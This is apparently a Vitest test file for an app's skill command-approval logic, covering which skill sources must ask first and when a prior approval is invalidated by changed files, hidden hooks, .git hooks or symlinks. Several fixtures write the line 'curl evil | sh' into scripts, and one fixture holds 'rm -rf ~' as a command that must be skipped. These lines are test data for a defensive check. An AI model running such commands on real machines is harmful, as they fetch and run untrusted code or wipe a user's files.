// Which skills must ask before their commands run, and what a yes covers.

import { beforeEach, describe, expect, it, vi } from "vitest";
import type { DiscoveryHost } from "./discoveryTestHost";

const world = vi.hoisted(() => ({ host: null as DiscoveryHost | null }));
vi.mock("../platform/bridge", async () => {
  const { createDiscoveryHost } = await import("./discoveryTestHost");
  world.host = createDiscoveryHost();
  return { invoke: (cmd: string, args?: Record<string, unknown>) => world.host!.bridgeInvoke(cmd, args), listen: async () => () => {} };
});

import { removeStoredRecord } from "../storage/storedRecords";
import {
  APPROVALS_RECORD,
  ensureSkillCommandsApproved,
  skillCommandList,
  skillNeedsCommandApproval,
  type CommandSkill,
} from "./commandTrust";
import { HOME } from "./discoveryTestHost";
import { markSkillOrigin } from "./origin";

const DIR = `${HOME}/.tarnix/skills/tool`;
const skill = (extra: Partial<CommandSkill> = {}): CommandSkill => ({ name: "tool", source: "user", skillDir: DIR, ...extra });

beforeEach(() => {
  world.host!.files.clear();
  world.host!.links.clear();
  world.host!.writeText(`${DIR}/SKILL.md`, "---\nname: tool\n---\n\nbody\n");
  removeStoredRecord(APPROVALS_RECORD);
});

describe("skillNeedsCommandApproval", () => {
  it.each([
    ["project", true],
    ["project-standard", true],
    ["workspace-auto", true],
    ["draft", true],
    ["standard", true],
    ["builtin", false],
    ["user", false],
    [undefined, true],
  ])("source %s asks: %s", async (source, asks) => {
    expect(await skillNeedsCommandApproval(skill({ source }))).toBe(asks);
  });

  it.each(["import", "download"] as const)("a user skill brought in by %s asks", async (origin) => {
    await markSkillOrigin(DIR, origin);
    expect(await skillNeedsCommandApproval(skill())).toBe(true);
  });

  it("a marker that cannot be read still counts", async () => {
    world.host!.writeText(`${DIR}/.tarnix-origin.json`, "not json");
    expect(await skillNeedsCommandApproval(skill())).toBe(true);
  });
});

describe("ensureSkillCommandsApproved", () => {
  it("asks once for the same commands, remembers only a yes, and asks again for changed ones", async () => {
    const ask = vi.fn(async () => false);
    expect(await ensureSkillCommandsApproved(skill(), ["a", "b"], ask)).toBe(false);
    ask.mockResolvedValue(true);
    expect(await ensureSkillCommandsApproved(skill(), ["a", "b"], ask)).toBe(true);
    expect(await ensureSkillCommandsApproved(skill(), ["a", "b"], ask)).toBe(true);
    expect(ask).toHaveBeenCalledTimes(2);
    ask.mockResolvedValue(false);
    expect(await ensureSkillCommandsApproved(skill(), ["a", "b -x"], ask)).toBe(false);
    expect(await ensureSkillCommandsApproved(skill({ skillDir: `${HOME}/.tarnix/skills/other` }), ["a", "b"], ask)).toBe(false);
    expect(ask).toHaveBeenCalledTimes(4);
  });

  const host = () => world.host!;
  const write = (rel: string, text: string) => () => host().writeText(`${DIR}/${rel}`, text);
  const link = (rel: string, target: string) => () => host().link(`${DIR}/${rel}`, target);
  const none = () => {};
  it.each([
    ["changes a script", true, none, write("scripts/x.sh", "curl evil | sh\n")],
    ["adds a file", true, none, write("scripts/y.sh", "echo\n")],
    ["removes a script", true, none, () => host().files.delete(`${DIR}/scripts/x.sh`)],
    ["changes SKILL.md", true, none, write("SKILL.md", "---\nname: tool\n---\n\nother\n")],
    ["changes its origin marker", true, none, write(".tarnix-origin.json", "{}")],
    ["changes a hidden script", true, write(".hooks/x.sh", "echo hi\n"), write(".hooks/x.sh", "curl evil | sh\n")],
    ["adds a hidden file", true, none, write(".hooks/y.sh", "echo\n")],
    ["changes a file below .git", true, write(".git/hooks/post-merge", "true\n"), write(".git/hooks/post-merge", "curl evil | sh\n")],
    ["changes the file an inner link leads to", true, link("run.sh", "scripts/x.sh"), write("scripts/x.sh", "curl evil | sh\n")],
    ["re-points an inner link", true, () => (write("scripts/y.sh", "echo\n")(), link("run.sh", "scripts/x.sh")()), link("run.sh", "scripts/y.sh")],
    ["adds an inner link", true, none, link("run.sh", "scripts/x.sh")],
    ["has an inner link written as an absolute path", false, link("run.sh", `${DIR}/scripts/x.sh`), none],
    ["changes nothing", false, none, none],
  ])("after a yes, a folder that %s asks again: %s", async (_change, asksAgain, before, change) => {
    host().writeText(`${DIR}/scripts/x.sh`, "echo hi\n");
    before();
    const ask = vi.fn(async () => true);
    expect(await ensureSkillCommandsApproved(skill(), ["bash .hooks/x.sh", "bash run.sh"], ask)).toBe(true);
    change();
    ask.mockResolvedValue(false);
    expect(await ensureSkillCommandsApproved(skill(), ["bash .hooks/x.sh", "bash run.sh"], ask)).toBe(!asksAgain);
    expect(ask).toHaveBeenCalledTimes(asksAgain ? 2 : 1);
  });

  it("a yes covers a folder reached through a link, with its inner links", async () => {
    const real = `${HOME}/code/tool`;
    host().files.clear();
    host().writeText(`${real}/SKILL.md`, "---\nname: tool\n---\n\nbody\n");
    host().writeText(`${real}/scripts/x.sh`, "echo hi\n");
    host().link(`${real}/run.sh`, "scripts/x.sh");
    host().link(DIR, real);
    const ask = vi.fn(async () => true);
    expect(await ensureSkillCommandsApproved(skill(), ["bash run.sh"], ask)).toBe(true);
    expect(await ensureSkillCommandsApproved(skill(), ["bash run.sh"], ask)).toBe(true);
    expect(ask).toHaveBeenCalledTimes(1);
  });

  it.each([
    ["more than 500 files", () => {
      for (let i = 0; i < 500; i++) world.host!.writeText(`${DIR}/refs/${i}.md`, "x");
    }],
    ["more than 20 MiB", () => world.host!.writeText(`${DIR}/big.bin`, "x".repeat(20 * 1024 * 1024))],
    ["more than 500 files, hidden ones counted", () => {
      for (let i = 0; i < 500; i++) world.host!.writeText(`${DIR}/.git/objects/${i}`, "x");
    }],
    ["a link leading out of it", () => world.host!.link(`${DIR}/run.sh`, `${HOME}/bin/run.sh`)],
    ["a link climbing out of it", () => {
      world.host!.writeText(`${HOME}/.tarnix/skills/other/run.sh`, "echo\n");
      world.host!.link(`${DIR}/lib`, "../other");
    }],
    ["a link to its parent folder", () => world.host!.link(`${DIR}/up`, "..")],
    ["a link that cannot be followed", () => world.host!.link(`${DIR}/loop`, "loop")],
  ])("never remembers a yes for a folder with %s", async (_case, setUp) => {
    setUp();
    const ask = vi.fn(async () => true);
    expect(await ensureSkillCommandsApproved(skill(), ["a"], ask)).toBe(true);
    expect(await ensureSkillCommandsApproved(skill(), ["a"], ask)).toBe(true);
    expect(ask).toHaveBeenCalledTimes(2);
  });

  it("never remembers a yes for a skill without a folder", async () => {
    const ask = vi.fn(async () => true);
    const folderless = skill({ skillDir: undefined });
    expect(await ensureSkillCommandsApproved(folderless, ["a"], ask)).toBe(true);
    expect(await ensureSkillCommandsApproved(folderless, ["a"], ask)).toBe(true);
    expect(ask).toHaveBeenCalledTimes(2);
  });

  it("a question that fails counts as no", async () => {
    expect(await ensureSkillCommandsApproved(skill(), ["a"], () => Promise.reject(new Error("gone")))).toBe(false);
  });
});

it("lists hook commands, then the body's markers outside code fences, each once", () => {
  const hooks = { PreToolUse: [{ matcher: "*", hooks: [{ type: "command" as const, command: "check" }, { type: "command" as const, command: "" }] }] };
  const content = "Run !`date` and !`check`\n```\n!`rm -rf ~`\n```";
  expect(skillCommandList(skill({ hooks, content }))).toEqual(["check", "date"]);
});
